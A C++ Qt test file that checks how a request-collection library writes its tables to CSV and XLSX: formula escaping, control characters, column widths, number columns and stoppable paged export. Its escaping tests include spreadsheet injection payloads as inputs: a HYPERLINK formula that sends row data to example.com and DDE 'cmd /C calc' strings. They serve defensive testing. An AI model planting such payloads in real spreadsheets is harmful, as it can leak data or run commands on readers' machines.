#include "maker/archive/ReferenceNumber.h"
#include "maker/archive/RequestArchive.h"
#include "maker/collect/CollectFixture.h"
#include "maker/collect/RequestCollector.h"
#include "maker/collect/RequestExport.h"
#include "maker/collect/RequestTable.h"
#include "maker/statistics/StatisticsTables.h"

#include <QDir>
#include <QJsonArray>
#include <QJsonObject>
#include <QTemporaryDir>
#include <QTest>

#include <algorithm>

using namespace Qt::StringLiterals;

namespace {

// A request read from `origin` with one field changed.
ReceivedRequest requestWith(QString RequestTexts::*member, const QString& text,
                            const QString& origin) {
    ReceivedRequest request;
    request.replyAddress = u"requests@example.com"_s;
    request.texts = filledIn();
    request.origin.file = origin;
    request.texts.*member = text;
    return request;
}

} // namespace

// The table of requests as the collect library writes it, CSV and XLSX, read back by openpyxl
// and Python's csv module.
class TestRequestTableWriting : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void initTestCase() { QVERIFY(m_dir.isValid()); }
    void csvCellsNeverStartFormulas_data();
    void csvCellsNeverStartFormulas();
    void xlsxCellsHoldNoControlCharacters_data();
    void xlsxCellsHoldNoControlCharacters();
    void xlsxColumnWidths_data();
    void xlsxColumnWidths();
    void xlsxNumbersWhereAColumnHoldsOnlyNumbers_data();
    void xlsxNumbersWhereAColumnHoldsOnlyNumbers();
    void exportReadsAPageAtATimeAndAStopLeavesNoFile_data();
    void exportReadsAPageAtATimeAndAStopLeavesNoFile();

private:
    QString path(const QString& name) const { return m_dir.filePath(name); }

    QTemporaryDir m_dir;
};

// A spreadsheet evaluates a CSV cell that starts like a formula; such a cell gets a leading
// apostrophe, unless it is only digits, spaces and + - ( ) . (phone numbers, counts).
void TestRequestTableWriting::csvCellsNeverStartFormulas_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("cell"); // as Python's csv module reads it back

    const QString hyperlink = u"=HYPERLINK(\"http://example.com/?\"&A2,\"点此\")"_s;
    const QString command = u"+cmd|' /C calc'!A0"_s;
    QTest::newRow("link that sends the row away") << hyperlink << u'\'' + hyperlink;
    QTest::newRow("command") << command << u'\'' + command;
    QTest::newRow("minus") << u"-2+3+cmd|' /C calc'!A0"_s << u"'-2+3+cmd|' /C calc'!A0"_s;
    QTest::newRow("at sign") << u"@SUM(1+1)*cmd|' /C calc'!A0"_s
                             << u"'@SUM(1+1)*cmd|' /C calc'!A0"_s;
    QTest::newRow("tab") << u"\t=1+1"_s << u"'\t=1+1"_s;
    QTest::newRow("carriage return") << u"\r=1+1"_s << u"'\r=1+1"_s;
    QTest::newRow("equals sign alone") << u"="_s << u"'="_s;
    QTest::newRow("phone number") << u"+86 138 0000 0000"_s << u"+86 138 0000 0000"_s;
    QTest::newRow("count") << u"-5"_s << u"-5"_s;
    QTest::newRow("phone number with area code")
        << u"+86 (010) 5550.100"_s << u"+86 (010) 5550.100"_s;
    QTest::newRow("sign inside the text") << u"A=1, B=2"_s << u"A=1, B=2"_s;
    QTest::newRow("empty") << QString() << QString();
}

void TestRequestTableWriting::csvCellsNeverStartFormulas() {
    QFETCH(QString, text);
    QFETCH(QString, cell);

    const QString csv = path(u"formula.csv"_s);
    QCOMPARE(writeCsv(csv, {requestWith(&RequestTexts::edt_Company, text, u"a.eml"_s)}), QString());
    const QJsonArray rows = readTable(csv).value(u"rows").toArray();
    QCOMPARE(rows.size(), 2);
    QCOMPARE(strings(rows.at(1)).at(10), cell);
}

// XML cannot hold most control characters: in the XLSX they become U+FFFD, and the maker is told
// which mail and which column; a formula stays the text it is (every cell is a text cell).
void TestRequestTableWriting::xlsxCellsHoldNoControlCharacters_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("cell"); // as openpyxl reads it back
    QTest::addColumn<bool>("told");

    QTest::newRow("NUL") << u"星河\0电子"_s << u"星河\uFFFD电子"_s << true;
    QTest::newRow("other controls") << u"\x01"
                                       u"a\x1B"
                                       u"b\x7F"_s
                                    << u"\uFFFDa\uFFFDb\x7F"_s << true;
    QTest::newRow("tab and line break") << u"a\tb\r\nc"_s << u"a\tb\nc"_s << false;
    QTest::newRow("formula") << u"=1+1"_s << u"=1+1"_s << false;
}

void TestRequestTableWriting::xlsxCellsHoldNoControlCharacters() {
    QFETCH(QString, text);
    QFETCH(QString, cell);
    QFETCH(bool, told);

    const QString xlsx = path(u"controls.xlsx"_s);
    QStringList notes;
    QCOMPARE(writeXlsx(xlsx,
                       {requestWith(&RequestTexts::edt_Company, text, u"box.mbox（第 2 封）"_s)},
                       notes),
             QString());
    QCOMPARE(notes.size(), told ? 1 : 0);
    if (told)
        QVERIFY2(notes.first().startsWith(u"box.mbox（第 2 封）"_s) &&
                     notes.first().contains(u"“企业名称”"_s),
                 qPrintable(notes.first()));
    const QJsonArray rows = readTable(xlsx).value(u"rows").toArray();
    QCOMPARE(rows.size(), 2);
    QCOMPARE(strings(rows.at(1)).at(10), cell);
}

void TestRequestTableWriting::xlsxColumnWidths_data() {
    QTest::addColumn<QString>("heading");
    QTest::addColumn<QString>("text");
    QTest::addColumn<int>("width");

    QTest::newRow("short text and heading: the narrowest") << u"用途"_s << u"量产"_s << 8;
    QTest::newRow("ASCII text") << u"企业网址"_s << u"http://www.xinghe.example"_s << 25;
    QTest::newRow("Chinese characters counted double")
        << u"企业地址"_s << u"河北省唐山市路南区建设路1号"_s << 27;
    QTest::newRow("full-width forms counted double")
        << u"企业座机"_s << u"０３１５－５５５"_s << 16;
    QTest::newRow("heading wider than the text") << u"项目时间（个月）"_s << u"6"_s << 16;
    QTest::newRow("longest line of a memo")
        << u"备注信息"_s << u"短\r\n"_s + QString(30, u'x') + u"\r\n短\r\n"_s << 30;
    QTest::newRow("long text: the widest") << u"项目简介"_s << QString(40, u'测') << 60;
}

// Widths as the file stores them, read by openpyxl: Excel adds a few pixels of margin to the
// characters a column is given, less than one character.
void TestRequestTableWriting::xlsxColumnWidths() {
    QFETCH(QString, heading);
    QFETCH(QString, text);
    QFETCH(int, width);

    ReceivedRequest request;
    request.sent = QDateTime::currentDateTimeUtc();
    request.replyAddress = makerAccount;
    request.texts = filledIn();
    for (const RequestField& field : requestFields) {
        if (field.heading == heading)
            request.texts.*field.text = text;
    }
    const QString xlsx = path(QString::fromLatin1(QTest::currentDataTag()) + u".xlsx"_s);
    QStringList notes;
    QCOMPARE(writeXlsx(xlsx, {request}, notes), QString());
    QVERIFY(notes.isEmpty());

    const QJsonArray widths = readTable(xlsx).value(u"widths").toArray();
    QCOMPARE(widths.size(), requestTableHeadings().size());
    const double stored = widths.at(columnOf(heading)).toDouble();
    QVERIFY2(stored > width && stored < width + 1, qPrintable(QString::number(stored)));
    QVERIFY(widths.at(columnOf(u"发送时间"_s)).toDouble() > 19); // "yyyy-MM-dd HH:mm:ss"
}

void TestRequestTableWriting::xlsxNumbersWhereAColumnHoldsOnlyNumbers_data() {
    QTest::addColumn<QString>("heading");
    QTest::addColumn<QStringList>("values"); // one row each
    QTest::addColumn<bool>("numbers");

    QTest::newRow("counts") << u"申请数量"_s << QStringList{u"1"_s, u"250"_s, u"0"_s} << true;
    QTest::newRow("amounts with a fraction")
        << u"预计用量"_s << QStringList{u"2.5"_s, u"20000"_s, u"0.75"_s} << true;
    QTest::newRow("one amount in words")
        << u"预计用量"_s << QStringList{u"2.5"_s, u"约3吨"_s} << false;
    QTest::newRow("a leading zero") << u"申请数量"_s << QStringList{u"1"_s, u"007"_s} << false;
    QTest::newRow("a fraction's last zero") << u"预计用量"_s << QStringList{u"2.50"_s} << false;
    QTest::newRow("more digits than a number keeps")
        << u"预计用量"_s << QStringList{u"1234567890123456"_s} << false;
    QTest::newRow("an exponent") << u"预计用量"_s << QStringList{u"1e3"_s} << false;
    QTest::newRow("mobile numbers all digits")
        << u"手机号码"_s << QStringList{u"13800000000"_s, u"13900000001"_s} << false;
    QTest::newRow("desk phones all digits")
        << u"企业座机"_s << QStringList{u"3155550100"_s} << false;
}

// A column is numbers only when every row's value comes back from a number exactly; one value
// that would not keeps the whole column text. Read back by openpyxl.
void TestRequestTableWriting::xlsxNumbersWhereAColumnHoldsOnlyNumbers() {
    QFETCH(QString, heading);
    QFETCH(QStringList, values);
    QFETCH(bool, numbers);

    std::vector<ReceivedRequest> rows;
    for (const QString& value : values) {
        ReceivedRequest request;
        request.sent = QDateTime::currentDateTimeUtc();
        request.replyAddress = makerAccount;
        request.texts = filledIn();
        request.texts.edt_Count = u"x"_s; // only the column under test may be numbers
        request.texts.edt_Dur = u"x"_s;
        request.texts.edt_Dosage = u"x"_s;
        for (const RequestField& field : requestFields) {
            if (field.heading == heading)
                request.texts.*field.text = value;
        }
        rows.push_back(request);
    }
    const QString xlsx = path(QString::fromLatin1(QTest::currentDataTag()) + u".xlsx"_s);
    QStringList notes;
    QCOMPARE(writeXlsx(xlsx, rows, notes), QString());

    const QJsonObject table = readTable(xlsx);
    QCOMPARE(numberColumns(table), numbers ? QStringList{heading} : QStringList{});
    const QJsonArray read = table.value(u"rows").toArray();
    QCOMPARE(read.size(), qsizetype(values.size() + 1));
    for (qsizetype row = 0; row < values.size(); ++row) {
        const QJsonValue cell = read.at(row + 1).toArray().at(columnOf(heading));
        QCOMPARE(cell.isDouble(), numbers);
        QCOMPARE(strings(QJsonArray{cell}).first(), values.at(row));
    }
}

void TestRequestTableWriting::exportReadsAPageAtATimeAndAStopLeavesNoFile_data() {
    QTest::addColumn<QString>("name");
    QTest::addColumn<int>("stopAt"); // the request before which it is stopped; -1: never

    for (const QString& name : {u"export.csv"_s, u"export.xlsx"_s}) {
        const QByteArray suffix = name.section(u'.', 1).toLatin1();
        QTest::newRow(suffix + ", whole") << name << -1;
        QTest::newRow(suffix + ", stopped at the first") << name << 0;
        QTest::newRow(suffix + ", stopped in the third page") << name << 1234;
        QTest::newRow(suffix + ", stopped at the last") << name << 1499;
    }
}

void TestRequestTableWriting::exportReadsAPageAtATimeAndAStopLeavesNoFile() {
    QFETCH(QString, name);
    QFETCH(int, stopAt);

    constexpr int stored = 1500;
    QTemporaryDir dir;
    const QString archivePath = dir.filePath(u"requests.sqlite"_s);
    {
        RequestArchive archive;
        QCOMPARE(archive.open(archivePath), QString());
        std::vector<ArchiveMail> mails;
        for (int n = 0; n < stored; ++n) {
            ArchiveMail mail;
            mail.request.kind = ReceivedRequest::Kind::Request;
            mail.request.messageId = u"<%1@export.example>"_s.arg(n);
            mail.request.sent = QDateTime(QDate(2026, 1, 1), QTime(0, 0), Qt::UTC).addSecs(n);
            mail.request.texts = filledIn();
            mail.request.texts.edt_Company = u"公司 %1"_s.arg(n);
            mail.raw = mail.request.messageId.toUtf8();
            mail.size = mail.raw.size();
            mails.push_back(std::move(mail));
        }
        QCOMPARE(archive.store(mails).added, stored);
    }
    const QString table = dir.filePath(name);
    QFile old(table);
    QVERIFY(old.open(QIODevice::WriteOnly) && old.write("the table before") > 0);
    old.close();
    const QStringList files = QDir(dir.path()).entryList(QDir::Files);

    QList<std::pair<qint64, qint64>> progress; // written, total
    int asked = 0;
    RequestExportReport report;
    report.progress = [&](qint64 written, qint64 total) {
        progress.append({written, total});
    };
    report.stopRequested = [&] {
        return asked++ == stopAt;
    };
    const RequestExport result = exportRequests(archivePath, {}, table, report);
    QCOMPARE(result.problem, QString());
    QCOMPARE(result.stopped, stopAt >= 0);
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files), files);
    if (result.stopped) {
        QCOMPARE(fileBytes(table), QByteArray("the table before"));
        return;
    }
    QCOMPARE(result.written, qint64(stored));
    // Told at the start and after every page, the total known from the start.
    using Progress = std::pair<qint64, qint64>;
    QCOMPARE(progress.first(), Progress(0, stored));
    QCOMPARE(progress.last(), Progress(stored, stored));
    QVERIFY(progress.size() > 3);
    const QJsonObject read = readTable(table);
    const QJsonArray rows = read.value(u"rows").toArray();
    QCOMPARE(rows.size(), stored + 1);
    if (name.endsWith(u".xlsx"_s)) {
        // The figures of the desk's charts over the same requests, on a sheet of their own.
        QCOMPARE(read.value(u"sheets").toArray(),
                 (QJsonArray{requestSheetName(), figureSheetName()}));
        const QJsonArray figures =
            read.value(u"later_sheets").toObject().value(figureSheetName()).toArray();
        QVERIFY(strings(figures.at(0)).first().startsWith(u"共 1500 份申请"_s));
        QStringList titles;
        for (const QJsonValue& row : figures) {
            // openpyxl gives every row the sheet's width: a title stands alone in its row.
            const QStringList cells = strings(row);
            if (!cells.first().isEmpty() && cells.mid(1).join(QString()).isEmpty())
                titles << cells.first();
        }
        QCOMPARE(titles.size(), 1 + int(statisticsCharts.size()));
        QVERIFY(titles.contains(u"状态漏斗"_s));
        // The funnel's first step, a number a spreadsheet sums.
        const auto funnel = std::find_if(figures.begin(), figures.end(), [](const QJsonValue& row) {
            return row.toArray().at(0).toString() == u"新申请"_s;
        });
        QVERIFY(funnel != figures.end());
        QCOMPARE(funnel->toArray().at(1).toDouble(), 1500.0);
    }
    const qsizetype company = columnOf(u"企业名称"_s);
    QCOMPARE(strings(rows.at(1)).at(company), u"公司 %1"_s.arg(stored - 1));
    QCOMPARE(strings(rows.at(stored)).at(company), u"公司 0"_s);
    // The archive's own columns come with each row: its number and its state.
    for (const qsizetype row : {qsizetype(1), qsizetype(stored)}) {
        QVERIFY(referenceParts(strings(rows.at(row)).at(columnOf(u"申请编号"_s))));
        QCOMPARE(strings(rows.at(row)).at(columnOf(u"状态"_s)), u"新申请"_s);
    }
}

QTEST_GUILESS_MAIN(TestRequestTableWriting)
#include "tst_requesttablewriting.moc"
